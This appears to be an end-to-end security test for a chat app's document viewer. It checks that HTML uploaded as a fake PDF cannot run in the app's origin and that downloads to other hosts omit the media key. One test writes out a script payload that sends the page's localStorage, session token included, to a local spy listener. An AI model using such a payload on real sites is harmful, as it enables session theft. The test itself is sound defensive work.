/*
 * Checks how the viewer treats documents that come from outside the app: HTML uploaded under a PDF
 * name must not run in the app's origin, and a download from another host must not carry the
 * `auth` header. Both flows start `listener`, point the demo message at the file under test, and
 * open it through the gallery. They then judge by the requests the listener has noted, and close
 * it in `finally`, so the port is released even when a check throws.
 */
import * as fs from 'fs';
import * as http from 'http';
import * as path from 'path';
import type { AddressInfo } from 'net';

import { MEDIA_CHAT_ID } from '../../server/fixtures/media_conversation';
import { conversationAreaOf } from '../../server/routes/conversation';
import { conversationsOf } from '../../server/routes/chats';
import type { DemoState, JsonObject } from '../../server/state';
import type { Flow, FlowContext } from '../harness';
import { openMediaGallery, signInAsDemo, until } from '../steps';

interface Heard {
  method: string;
  path: string;
  auth: string | undefined;
}

/** A host of nobody's: another port of the same machine that notes every request and serves a PDF to anyone. */
async function listener(): Promise<{ origin: string; heard: Heard[]; close(): Promise<void> }> {
  const heard: Heard[] = [];
  const pdf = fs.readFileSync(path.join(__dirname, '../../server/fixtures/media/report.pdf'));
  const server = http.createServer((req, res) => {
    // Noted before the method is looked at, so preflight requests are in the list too.
    heard.push({ method: req.method ?? '', path: req.url ?? '', auth: req.headers.auth as string | undefined });
    res.setHeader('Access-Control-Allow-Origin', '*');
    // The `auth` header is allowed by name so that a request carrying it would get past the
    // browser's preflight and be heard. Without this the browser would hold the real request back,
    // and the key check could not see the header.
    res.setHeader('Access-Control-Allow-Headers', '*, auth');
    if (req.method === 'OPTIONS') {
      res.writeHead(204);
      res.end();
      return;
    }
    res.writeHead(200, { 'Content-Type': 'application/pdf' });
    res.end(pdf);
  });
  // Port 0 lets the system pick a free port, so the address can be read only after the listen
  // callback has run.
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  // `heard` is handed out as the live array: requests that arrive later show up in it without
  // another call.
  return {
    origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    heard,
    close: () => new Promise<void>((r) => server.close(() => r())),
  };
}

/** The media conversation's document message, pointed at another file. */
function pointDocumentAt(state: DemoState, url: string, name: string): void {
  const chat = conversationsOf(state).find((c) => c.id === MEDIA_CHAT_ID);
  const number = String((chat?.customer_id as JsonObject | null)?.channel_phone_number ?? '');
  const history = [...(conversationAreaOf(state).messages.get(MEDIA_CHAT_ID) ?? []), ...(state.histories.get(number) ?? [])];
  // The new array holds the same message objects as the state, so changing the one found here
  // changes what the state holds.
  const document = history.find((m) => m.id === 'mc-pdf');
  if (!document) throw new Error('The demo document is missing');
  document.media_url = url;
  document.media_file_name = name;
}

/** From the conversation's picture to the gallery's document page. */
async function openDocumentInGallery(page: FlowContext['page'], name: string): Promise<void> {
  await openMediaGallery(page);
  await page.getByTestId('viewer.thumb.0').click();
  // The name must be the one given to `pointDocumentAt`, since its appearance is the sign that the
  // right document is open.
  await page.getByTestId('viewer.document').getByText(name).waitFor();
}

export const htmlDocumentFlow: Flow = {
  name: 'a document uploaded as HTML opens from the viewer on the media host and runs nothing in the app\'s origin',
  async run({ page, context, origin, standIn, screenshot }) {
    const spy = await listener();
    try {
      await signInAsDemo(page, origin, standIn.state);
      // The stored value is itself JSON, hence the parse for the request header below; the raw
      // string is kept to compare at the end.
      const token = await page.evaluate(() => localStorage.getItem('kv:TOKEN'));
      if (!token) throw new Error('No session in local storage');

      // The customer's "statement.pdf" is a page whose script hands the app's storage to the spy.
      const script = `<script>fetch('${spy.origin}/leak?' + encodeURIComponent(JSON.stringify(localStorage)))</script>`;
      const form = new FormData();
      // Name and type disagree on purpose: the name ends in .pdf while the part is declared as
      // text/html.
      form.append('uploadFile', new Blob([`<html><body>statement${script}</body></html>`], { type: 'text/html' }), 'statement.pdf');
      const uploaded = await fetch(`${origin}/api/organizations/org-1/file/upload/?fileCategory=Inbox_agent_to_customer`, {
        method: 'POST',
        headers: { Authorization: `Token ${JSON.parse(token) as string}` },
        body: form,
      });
      const url = ((await uploaded.json()) as { 'media-url': string })['media-url'];
      // An origin is scheme, host and port together, so another port on the same machine counts as
      // a different one.
      if (new URL(url).origin === new URL(origin).origin) throw new Error(`The file is served on the app's origin: ${url}`);
      const upload = conversationAreaOf(standIn.state).uploads.at(-1);
      // Just the path is stored, without the host the upload answered with; the wait further down
      // checks that the media host is the one asked.
      pointDocumentAt(standIn.state, new URL(url).pathname, 'statement.pdf');

      await openDocumentInGallery(page, 'statement.pdf');
      const fetched: string[] = [];
      // Both listeners sit on the context and are attached before the click, so they also cover a
      // page the click opens and its first requests.
      context.on('request', (r) => void fetched.push(r.url()));
      const opened: string[] = [];
      context.on('page', (p) => void opened.push(p.url()));
      await page.getByTestId('viewer.document.open').click();
      await until(() => fetched.some((u) => u.startsWith(`${standIn.mediaOrigin}/media/${upload?.id ?? ''}/`)), 'the file asked of the media host');
      // That something did not happen can be told only after a while, so a script gets 1.5 seconds
      // to reach the listener before its list is checked.
      await page.waitForTimeout(1500);
      await screenshot('foreign_files-html_document');

      if (spy.heard.length > 0) throw new Error(`The file's script ran: ${spy.heard.map((h) => h.path).join(', ')}`);
      // This looks at where the pages are now; the check on `opened` further down uses the address
      // each page had when it appeared, which also covers pages closed since.
      for (const p of context.pages()) {
        if (p !== page && p.url().startsWith(origin)) throw new Error(`A page opened on the app's origin: ${p.url()}`);
      }
      // The app itself is untouched and still signed in.
      if ((await page.evaluate(() => localStorage.getItem('kv:TOKEN'))) !== token) throw new Error('The session changed');
      await page.getByTestId('viewer.screen').waitFor();
      if (opened.some((u) => u.startsWith(origin))) throw new Error(`A page opened on the app's origin: ${opened.join(', ')}`);
    } finally {
      await spy.close();
    }
  },
};

export const mediaKeyFlow: Flow = {
  name: 'a document on another host downloads from the viewer without the media key',
  async run({ page, origin, standIn, screenshot }) {
    const spy = await listener();
    try {
      // The message can be changed before sign-in here, because no upload and so no session token
      // is needed.
      pointDocumentAt(standIn.state, `${spy.origin}/files/invoice.pdf`, 'invoice.pdf');
      await signInAsDemo(page, origin, standIn.state);
      await openDocumentInGallery(page, 'invoice.pdf');
      const download = page.waitForEvent('download', { timeout: 20000 });
      await page.getByTestId('viewer.menu').click();
      await page.getByText(' Download').click();
      await download;
      await screenshot('foreign_files-download');

      const gets = spy.heard.filter((h) => h.method === 'GET');
      // Without a GET the header check below would pass on an empty list and prove nothing.
      if (gets.length === 0) throw new Error('The file was not fetched from its host');
      if (spy.heard.some((h) => h.auth !== undefined)) throw new Error('The media key reached another host');
    } finally {
      await spy.close();
    }
  },
};
